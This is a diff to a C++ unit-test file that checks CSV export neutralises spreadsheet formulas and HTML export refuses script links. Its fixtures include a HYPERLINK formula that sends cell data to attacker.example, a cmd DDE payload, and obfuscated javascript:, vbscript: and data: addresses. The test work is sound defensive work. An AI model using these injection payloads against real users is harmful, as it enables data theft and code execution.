@@ -173,6 +173,42 @@ TEST(ListExport, CsvFieldsReadBackWholeWithTabsQuotesAndLineBreaks) {
   EXPECT_EQ(rows[1], (std::vector<std::string>{"short row", "3", "", "", "", "", "", ""}));
 }
 
+TEST(ListExport, CsvFieldsThatASpreadsheetWouldRunAreWrittenAsText) {
+  const struct {
+    const char* field;
+    const char* written;
+  } cases[] = {
+      {"=HYPERLINK(\"http://attacker.example/?q=\"&A3,\"Click\")",
+       "\"'=HYPERLINK(\"\"http://attacker.example/?q=\"\"&A3,\"\"Click\"\")\""},
+      {"=1+1", "'=1+1"},
+      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
+      {"\t=1+1", "\"'\t=1+1\""},
+      {"\r=1+1", "\"'\r=1+1\""},
+      // Only the first character counts; other fields are as they were.
+      {"a=1", "a=1"},
+      {" =1", " =1"},
+      {"'=1", "'=1"},
+      {"1234", "1234"},
+      {"", ""},
+      {"\n=1", "\"\n=1\""},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.field);
+    EXPECT_EQ(output::CsvField(c.field), c.written);
+  }
+  // Read back by a CSV reader, each such cell is its text behind the apostrophe.
+  output::ExportTable table = EightColumns();
+  const std::vector<std::string> formulas = {"=A1", "+A1", "-A1", "@A1", "\tA1", "\rA1",
+                                             "a=1", "7"};
+  table.rows = {{formulas, 0}};
+  const auto rows = ReadCsv(output::CsvFile(table));
+  ASSERT_EQ(rows.size(), 1u);
+  for (std::size_t i = 0; i < formulas.size(); ++i)
+    EXPECT_EQ(rows[0][i], (i < 6 ? "'" : "") + formulas[i]);
+}
+
 TEST(ListExport, HtmlEscapesEveryCellAndLinksOnlyHarmlessAddresses) {
   struct Case {
     const char* text;
@@ -184,17 +220,31 @@ TEST(ListExport, HtmlEscapesEveryCellAndLinksOnlyHarmlessAddresses) {
       {"Tom & \"Jerry\"", false, "Tom &amp; &quot;Jerry&quot;"},
       {"", true, "<br>"},
       {"", false, "<BR>"},
+      // The link goes where Launch URL would go: quotes and brackets encoded.
       {"https://example.com/?a=1&b=\"2\"", false,
-       "<A HREF=\"https://example.com/?a=1&amp;b=&quot;2&quot;\">"
+       "<A HREF=\"https://example.com/?a=1&amp;b=%222%22\">"
        "example.com/?a=1&amp;b=&quot;2&quot;</A>"},
       {"https://x.org/\"><script>", false,
-       "<A HREF=\"https://x.org/&quot;&gt;&lt;script&gt;\">x.org/&quot;&gt;&lt;script&gt;</A>"},
+       "<A HREF=\"https://x.org/%22%3E%3Cscript%3E\">x.org/&quot;&gt;&lt;script&gt;</A>"},
+      {" http://a.b/x y\t", false, "<A HREF=\"http://a.b/x%20y\">a.b/x y\t</A>"},
+      {"MailTo:bob@example.com", false, "<A HREF=\"MailTo:bob@example.com\">bob@example.com</A>"},
       {"mailto:bob@example.com", false,
        "<A HREF=\"mailto:bob@example.com\">bob@example.com</A>"},
       // A closing tag keeps it from being a link; script addresses never are.
       {"http://a.b/</x>", false, "http://a.b/&lt;/x&gt;"},
       {" JavaScript://%0aalert(1)", false, " JavaScript://%0aalert(1)"},
       {"javascript:alert(1)//mailto:", false, "javascript:alert(1)//mailto:"},
+      // Browsers drop tabs, line breaks and leading controls before they
+      // read the scheme; so does the test.
+      {"java\tscript:alert(document.domain)//://x", false,
+       "java\tscript:alert(document.domain)//://x"},
+      {"\x01java\r\nscript:alert(1)//mailto:x", false, "\x01java\r\nscript:alert(1)//mailto:x"},
+      {"data:text/html,<b>x</b>//http://y", false, "data:text/html,&lt;b&gt;x&lt;/b&gt;//http://y"},
+      {"vbscript:msgbox(1)//http://y", false, "vbscript:msgbox(1)//http://y"},
+      // Only a web or mail address is linked, not any text holding one.
+      {"see http://a.b/", false, "see http://a.b/"},
+      {"file:///C:/Windows/System32/calc.exe", false, "file:///C:/Windows/System32/calc.exe"},
+      {"ht\ttp://a.b/", false, "ht\ttp://a.b/"},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.text);
